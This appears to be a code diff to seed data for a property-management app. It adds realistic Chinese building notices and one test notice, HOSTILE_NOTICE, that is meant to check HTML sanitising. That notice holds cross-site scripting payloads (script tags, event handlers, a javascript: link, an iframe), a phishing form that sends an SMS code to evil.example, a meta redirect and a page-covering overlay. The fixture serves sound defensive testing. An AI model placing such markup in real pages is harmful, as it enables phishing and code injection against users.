@@ -154,27 +154,96 @@ const DEVICES: DeviceSeed[] = [
 
 const deviceUuid = (d: DeviceSeed) => hex(`device:${d.name}`, 32)
 
-const NOTICE_TITLES = [
-  '关于小区二次供水水箱清洗的通知',
-  '电梯年度检测安排',
-  '夏季消防安全提示',
-  '地下车库环氧地坪翻新公告',
-  '垃圾分类投放时间调整',
-  '端午节社区活动报名',
-  '台风天气防范提醒',
-  '物业服务费缴纳说明',
+const NOTICE_PICTURE = '<p><img src="/service/jqzo/notice.svg" alt="物业服务中心"></p>'
+const NOTICE_HOTLINE =
+  '<p>如有疑问，请致电物业服务中心 <a href="tel:02155550100">021-5555 0100</a>，感谢您的理解与支持！</p>' +
+  '<p style="text-align: right">物业服务中心</p>'
+
+/** Notices as a property office writes them in its editor: headings, paragraphs, a list, a picture, a link. */
+const NOTICES: { title: string; body: string }[] = [
+  {
+    title: '关于小区二次供水水箱清洗的通知',
+    body:
+      '<p>为保障饮用水卫生，物业服务中心将于<strong>本周六</strong>对小区二次供水水箱进行清洗消毒，届时暂停供水。</p>' +
+      '<ul><li>停水时间：8:00—16:00</li><li>影响范围：全部楼栋</li><li>恢复供水后请先放水 2—3 分钟再饮用</li></ul>' +
+      '<p>请各位住户提前做好储水准备。</p>',
+  },
+  {
+    title: '电梯年度检测安排',
+    body:
+      '<p>特种设备检验机构将对小区电梯进行年度定期检验，检验期间相应电梯暂停使用，请住户错峰出行。</p>' +
+      '<table border="1" cellpadding="4"><tr><th>楼栋</th><th>检验时间</th></tr>' +
+      '<tr><td>1—2 栋</td><td>周二 9:00—12:00</td></tr><tr><td>3—4 栋</td><td>周二 14:00—17:00</td></tr></table>' +
+      '<ol><li>检验前电梯内张贴提示；</li><li>行动不便的住户可联系前台协助；</li><li>检验合格后张贴新的检验标志。</li></ol>',
+  },
+  {
+    title: '夏季消防安全提示',
+    body:
+      '<p>夏季气温高、用电多，是火灾易发季节。请大家注意以下几点：</p>' +
+      '<ul><li>电动自行车<strong>严禁</strong>在楼道、电梯内停放或充电；</li><li>离家时关闭空调、电热水器等大功率电器；</li>' +
+      '<li>不要占用、堵塞消防通道和安全出口；</li><li>发现火情请立即拨打 <a href="tel:119">119</a>。</li></ul>',
+  },
+  {
+    title: '地下车库环氧地坪翻新公告',
+    body:
+      '<p>地下车库地坪使用多年，部分区域起砂开裂。经业主委员会同意，将分区进行环氧地坪翻新。</p>' +
+      '<ol><li>第一期：A 区，施工期间车辆请停放至 B 区；</li><li>第二期：B 区，车辆请停放至 A 区；</li>' +
+      '<li>施工期间请勿穿行围挡区域。</li></ol><p>施工期间噪音及气味给您带来不便，敬请谅解。</p>',
+  },
+  {
+    title: '垃圾分类投放时间调整',
+    body:
+      '<p>根据街道垃圾分类工作要求，小区定时定点投放时间调整如下：</p>' +
+      '<ul><li>早间：7:00—9:00</li><li>晚间：18:00—21:00</li><li>大件垃圾：每周六上午，请先预约</li></ul>' +
+      '<p><em>其余时间请投放至小区东门误时投放点。</em></p>',
+  },
+  {
+    title: '端午节社区活动报名',
+    body:
+      '<p>端午将至，物业服务中心联合社区居委会举办“粽情邻里”包粽子活动，欢迎业主携家人参加。</p>' +
+      '<ul><li>地点：小区会所一楼活动室</li><li>名额：40 户，额满即止</li><li>报名：物业服务中心前台或致电报名</li></ul>',
+  },
+  {
+    title: '台风天气防范提醒',
+    body:
+      '<p>据气象部门预报，受台风影响，未来两天本市将有大风和强降雨，请各位住户做好防范：</p>' +
+      '<ul><li>收起阳台花盆、晾衣架等易坠物品；</li><li>关好门窗，检查排水地漏是否通畅；</li>' +
+      '<li>地下车库低洼处车辆请及时移至地面；</li><li>非必要不外出，远离广告牌和大树。</li></ul>',
+  },
+  {
+    title: '物业服务费缴纳说明',
+    body:
+      '<p>本年度物业服务费即日起开始缴纳，收费标准与上年度相同。</p>' +
+      '<ol><li>线上：在物业服务中心公众号缴纳；</li><li>线下：工作日 9:00—17:00 至物业服务中心前台缴纳；</li>' +
+      '<li>需要发票的住户请在缴费时说明。</li></ol>' +
+      '<p>服务内容详见<a href="/service/jqzo/index.html">《用户服务协议》</a>。</p>',
+  },
 ]
 
-function noticeHtml(title: string, i: number): string {
-  return [
-    `<h3>${title}</h3>`,
-    `<p>尊敬的各位业主、住户：</p>`,
-    `<p>为保障小区正常运行，物业服务中心将于近期开展相关工作（第${i + 1}期），具体安排如下：</p>`,
-    '<ul><li>时间：工作日 9:00—17:00</li><li>范围：小区全部楼栋</li><li>联系人：物业服务中心前台</li></ul>',
-    '<ol><li>请提前做好准备；</li><li>如有疑问请致电物业；</li><li>施工期间请注意安全。</li></ol>',
-    '<p><img src="/service/jqzo/notice.svg" alt="物业服务中心"></p>',
-    '<p>详情请阅读<a href="/service/jqzo/index.html">《用户服务协议》</a>。感谢您的理解与支持！</p>',
-  ].join('')
+function noticeHtml(n: { title: string; body: string }): string {
+  return `<h3>${n.title}</h3><p>尊敬的各位业主、住户：</p>${n.body}${NOTICE_PICTURE}${NOTICE_HOTLINE}`
+}
+
+/**
+ * A notice that carries hostile markup, as if an editor account had been misused: scripts,
+ * handlers, a script link, a full-screen layer, a phishing form, a frame and a redirect. The
+ * app must draw only its harmless text.
+ */
+export const HOSTILE_NOTICE = {
+  title: '关于门禁系统升级的紧急通知',
+  keep: '门禁系统将于本周末升级，升级期间请使用门禁卡或开门密码进出。',
+  content:
+    '<h3>关于门禁系统升级的紧急通知</h3>' +
+    '<p>门禁系统将于本周末升级，升级期间请使用门禁卡或开门密码进出。</p>' +
+    "<script>window.pwned = 1; alert('pwned')</script>" +
+    '<img src="/nothing.png" onerror="window.pwned = 1">' +
+    '<svg onload="window.pwned = 1"></svg>' +
+    '<p><a href="javascript:window.pwned = 1">点击立即完成升级</a></p>' +
+    '<div style="position: fixed; inset: 0; z-index: 99999; background: #fff; font-size: 40px">恭喜您获得一年免物业费资格</div>' +
+    '<form action="https://evil.example/collect"><input name="code" placeholder="请输入短信验证码"><button>领取</button></form>' +
+    '<iframe srcdoc="<script>parent.pwned = 1</script>"></iframe>' +
+    '<meta http-equiv="refresh" content="0;url=https://evil.example/">' +
+    '<style>.kit-nav { display: none }</style>',
 }
 
 const OPEN_TYPES = ['远程开门', '刷卡开门', '人脸开门', '密码开门', '蓝牙开门']
@@ -445,11 +514,13 @@ export function seed(db: Db): void {
   )
   const notices = (estate: number, count: number) => {
     for (let i = 0; i < count; i++) {
-      const title = NOTICE_TITLES[i % NOTICE_TITLES.length]
-      insertNotice.run(estate, title, noticeHtml(title, i), SEED_TIME - (count - i) * 2 * DAY)
+      const notice = NOTICES[i % NOTICES.length]
+      insertNotice.run(estate, notice.title, noticeHtml(notice), SEED_TIME - (count - i) * 2 * DAY)
     }
   }
   notices(UNIT_A.estate, 23)
+  // Second in the list, so that the demo shows it drawn harmlessly.
+  insertNotice.run(UNIT_A.estate, HOSTILE_NOTICE.title, HOSTILE_NOTICE.content, SEED_TIME - 3 * DAY)
   notices(UNIT_B.estate, 2)
   notices(P2_ROOM.estate, 1)
   notices(P3_ROOM.estate, 1)
